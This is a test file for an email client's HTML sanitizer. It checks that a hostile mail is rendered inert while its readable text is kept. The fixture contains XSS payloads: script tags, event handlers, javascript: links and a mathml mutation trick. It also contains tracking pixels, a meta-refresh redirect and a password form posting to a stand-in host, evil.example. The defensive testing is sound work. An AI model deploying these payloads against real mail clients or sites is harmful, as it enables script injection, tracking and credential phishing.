// A hostile HTML mail stays inert once sanitized: nothing runs, nothing is fetched, nothing leads
// the window elsewhere, and the readable text stays.

import { afterEach, describe, expect, it } from "vitest";
import { looksLikeHtml, sanitizeMail } from "../src/screens/mail/sanitize";

const hostile = `<html><head><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">
<style>body { background: url(https://evil.example/track.gif) }</style>
<link rel="stylesheet" href="https://evil.example/x.css"></head>
<body onload="window.__pwned = 1">
<p>Bonjour <b>Camille</b>, voici le compte rendu de l'été.</p>
<script>window.__pwned = 2</script>
<img src="https://evil.example/pixel.gif?u=camille" onerror="window.__pwned = 3" width="1" height="1">
<img srcset="https://evil.example/a.png 1x" src="cid:logo">
<img src="data:image/png;base64,iVBORw0KGgo=" alt="logo">
<a href="javascript:window.__pwned = 4">cliquez ici</a>
<a href="https://evil.example/phish" target="_top" onclick="window.__pwned = 5">votre banque</a>
<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>Envoyer</button></form>
<iframe src="https://evil.example/frame"></iframe>
<svg><script>window.__pwned = 6</script><image href="https://evil.example/s.png"/></svg>
<div style="background-image: url('https://evil.example/bg.png')" background="https://evil.example/bg2.png">fond</div>
<video poster="https://evil.example/poster.png"></video>
<math><mtext><img src=x onerror="window.__pwned = 7"></mtext></math>
</body></html>`;

describe("a hostile HTML mail", () => {
  afterEach(() => {
    delete (window as { __pwned?: number }).__pwned;
    document.body.innerHTML = "";
  });

  it("keeps its text and runs or fetches nothing", async () => {
    const { html, blockedImages } = sanitizeMail(hostile);
    const box = document.createElement("div");
    box.innerHTML = html;
    document.body.append(box);
    for (const a of box.querySelectorAll("a")) a.click();
    await new Promise((r) => setTimeout(r, 20));

    expect((window as { __pwned?: number }).__pwned).toBeUndefined();
    expect(box.textContent).toContain("Bonjour Camille, voici le compte rendu de l'été.");
    expect(
      box.querySelectorAll("script, style, link, meta, base, form, input, button, iframe, svg, math, video").length,
    ).toBe(0);
    for (const el of box.querySelectorAll("*")) {
      for (const attr of el.getAttributeNames()) {
        expect(attr.startsWith("on"), `${el.tagName} ${attr}`).toBe(false);
        expect(["style", "srcset", "background", "poster", "action", "href", "target"]).not.toContain(attr);
      }
    }
    // Nothing left names another address to fetch: only the inline picture keeps its source.
    const sources = [...box.querySelectorAll("[src]")].map((e) => e.getAttribute("src"));
    expect(sources).toEqual(["data:image/png;base64,iVBORw0KGgo="]);
    expect(html).not.toMatch(/evil\.example\/(pixel|track|a\.png|bg|frame|x\.css|s\.png|poster)/);
    expect(blockedImages).toBeGreaterThanOrEqual(2);
    expect(box.querySelector("a[title='https://evil.example/phish']")?.textContent).toBe("votre banque");
  });

  // Three ways a mail dressed itself as the window or led elsewhere: an image map's area leads
  // nowhere (its address only shown, as a link's), the mail's ids, names and classes go (the window's own "app" and styles), and
  // no dialog of its own opens over the window.
  it.each([
    {
      name: "an image map's area",
      html: '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.example/area" target="_top" alt="ici"></map>',
      gone: "[href], [target]",
      kept: "area",
    },
    {
      name: "the application's own ids, names and classes",
      html: '<div id="app" class="modal panel mcp" name="login"><p class="info">Votre session a expiré.</p></div>',
      gone: "[id], [name], [class]",
      kept: "p",
    },
    {
      name: "a dialog shown open",
      html: "<dialog open><p>Saisissez votre mot de passe</p></dialog>",
      gone: "dialog",
      kept: "p",
    },
  ])("$name", ({ html, gone, kept }) => {
    const box = document.createElement("div");
    box.innerHTML = sanitizeMail(html).html;
    expect(box.querySelectorAll(gone).length).toBe(0);
    expect(box.querySelector(kept)).not.toBeNull();
  });

  it.each([
    ["<p>Bonjour</p>", true],
    ["Bonjour,\nà demain.", false],
    ["3 < 4 et 5 > 2", false],
    ["<div>x</div>", true],
  ])("tells HTML from plain text: %j", (body, html) => {
    expect(looksLikeHtml(body)).toBe(html);
  });
});

describe("what the sanitizer lets through, at its edges", () => {
  it.each([
    [
      "an address that carries an inline picture's prefix",
      '<img src="https://evil.example/p.gif?x=data:image/png;base64,AA">',
    ],
    ["an inline picture's prefix after another scheme", '<img src="cid:x data:image/png;base64,AA">'],
  ])("blocks %s", (_what, body) => {
    const { html, blockedImages } = sanitizeMail(`<html><body><p>Bonjour</p>${body}</body></html>`);
    const box = document.createElement("div");
    box.innerHTML = html;
    expect(blockedImages).toBe(1);
    expect(box.querySelector("img")?.getAttribute("src")).toBeNull();
    expect(html).not.toContain("evil.example");
  });

  it("drops a style sheet inside the body, with the addresses it names", () => {
    const { html } = sanitizeMail(
      "<html><body><style>p { background: url(https://evil.example/fond.png) }</style><p>Bonjour</p></body></html>",
    );
    const box = document.createElement("div");
    box.innerHTML = html;
    expect(box.querySelector("style")).toBeNull();
    expect(html).not.toContain("evil.example");
    expect(box.textContent).toBe("Bonjour");
  });
});
